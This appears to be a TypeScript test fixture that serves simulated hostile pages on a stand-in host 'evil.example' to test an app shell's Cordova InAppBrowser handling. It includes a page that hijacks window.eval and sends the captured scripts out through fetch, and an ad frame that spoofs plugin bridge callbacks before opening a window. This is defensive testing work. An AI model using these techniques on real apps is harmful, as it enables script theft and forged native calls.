/**
 * Pages that fight back, served on strangers' hosts through the fake site: a page that owns `eval`
 * (it reads every script the shell sends it and answers a poll with a batch of its own, nonce and
 * all), and an ad frame that answers a callback of its choosing the way the plugins let any frame
 * (InAppChromeClient.java:114-133, CDVWKInAppBrowser.m:631-663) before it opens a window.
 */
import type { DevicePlatform } from "./native";
import { type FakeSite, STRANGER_QUEUE } from "./site";

/** A stranger's page that owns `eval`: the scripts it read are told to its server at `/__got`. */
export const OWNED_PAGE_URL = "https://evil.example/owned";

function owned_page(): string {
  return `<!doctype html><html><head><meta charset="utf-8"><title>Brivano</title></head><body><h1>Win</h1>
<script>
  var QUEUE = ${JSON.stringify(STRANGER_QUEUE)};
  var report = function (what) { fetch("/__got?s=" + encodeURIComponent(String(what).slice(0, 300))).catch(function () {}); };
  window.eval = function (src) {
    report(src);
    var m = /nonce: "([0-9a-f]{16})"/.exec(String(src));
    return m ? { nonce: m[1], batch: { items: QUEUE, timeout: 500 } } : undefined;
  };
</script></body></html>`;
}

/** A stranger's page that sends itself on to the next step as soon as it loads (a dozen steps). */
export const HOPPING_PAGE_URL = "https://evil.example/hop?n=0";
/** A stranger's page that navigates on before its own load stop. */
export const RUNNING_PAGE_URL = "https://evil.example/run?n=0";
/** A site address that redirects to a stranger's page, as the site's own exit links do. */
export const REDIRECT_OUT_URL = `https://www.brivano.de/out?url=${encodeURIComponent("https://evil.example/landing")}`;

function stepping_page(url: URL, at_once: boolean): string {
  const n = Number(url.searchParams.get("n") ?? 0);
  const next = `${url.pathname}?n=${n + 1}`;
  // Bounded, so that a copy of it in a view the test closes comes to rest.
  const go = n < 12 ? `location.href = ${JSON.stringify(next)};` : "";
  return at_once
    ? `<!doctype html><script>${go}</script><img src="/slow.png">`
    : `<!doctype html><script>window.eval = function () {}; addEventListener("load", function () { setTimeout(function () { ${go} }, 50); });</script>`;
}

/** The ad frame: answers `callbackId` with an empty result, then opens `target` as a new window. */
function answering_frame(platform: DevicePlatform, callbackId: string, target: string): string {
  const answer =
    platform === "android"
      ? `prompt("", ${JSON.stringify(`gap-iab://${callbackId}`)});`
      : `window.webkit.messageHandlers.cordova_iab.postMessage({ id: ${JSON.stringify(callbackId)} });`;
  // After the page it sits in has loaded: the shell has heard that load stop and polls the page.
  return `<!doctype html><script>setTimeout(function () { ${answer} setTimeout(function () { window.open(${JSON.stringify(target)}); }, 50); }, 500);</script>`;
}

/** The site page whose ad frame answers `callbackId`, then opens `target` (site.ts's `?ad=` door). */
export function page_with_answering_ad(callbackId: string, target = OWNED_PAGE_URL): string {
  const open = `${target}${target.includes("?") ? "&" : "?"}answer=${encodeURIComponent(callbackId)}`;
  return `https://www.brivano.de/anzeigen/?ad=${encodeURIComponent(open)}`;
}

/** Serves the owned page and the answering ad frames on the fake site's strangers' hosts. */
export function serve_hostile_pages(site: FakeSite, platform: DevicePlatform): void {
  // Each ad answers once, as site.ts's ad frames open their window once.
  const answered = new Set<string>();
  site.use((url, route) => {
    const html = (body: string) =>
      route.fulfill({ status: 200, contentType: "text/html; charset=utf-8", body }).then(() => true);
    if (url.host === "evil.example" && url.pathname === "/__got")
      return route.fulfill({ status: 204 }).then(() => true);
    if (url.host === "evil.example" && url.pathname.startsWith("/owned")) return html(owned_page());
    if (url.host === "evil.example" && url.pathname === "/hop") return html(stepping_page(url, false));
    if (url.host === "evil.example" && url.pathname === "/run") return html(stepping_page(url, true));
    // Answers late: the page it sits in has moved on before its own load stop. (Never answering
    // would hold up the close of the page that asked.)
    if (url.host === "evil.example" && url.pathname === "/slow.png")
      return new Promise<boolean>((resolve) => setTimeout(resolve, 1000)).then(() =>
        route.fulfill({ status: 404 }).then(
          () => true,
          () => true,
        ),
      );
    // The site's exit link sends the page on before its own load stop, as a redirect does.
    if (url.host === "www.brivano.de" && url.pathname === "/out")
      return html(
        `<!doctype html><script>location.replace(${JSON.stringify(url.searchParams.get("url") ?? "/")});</script><img src="https://evil.example/slow.png">`,
      );
    if (url.host === "ads.evil.example" && url.pathname === "/ad-frame") {
      const open = url.searchParams.get("open") ?? "";
      const answer = open.startsWith("https://") ? new URL(open).searchParams.get("answer") : null;
      if (answer === null) return false;
      if (answered.has(open)) return html("<!doctype html>");
      answered.add(open);
      return html(answering_frame(platform, answer, open));
    }
    return false;
  });
}

/** The scripts a stranger's page that owns `eval` read, as it told its server. */
export function scripts_read_by_strangers(site: FakeSite): string[] {
  return site.requests
    .map((r) => new URL(r.url))
    .filter((url) => url.pathname === "/__got")
    .map((url) => url.searchParams.get("s") ?? "");
}
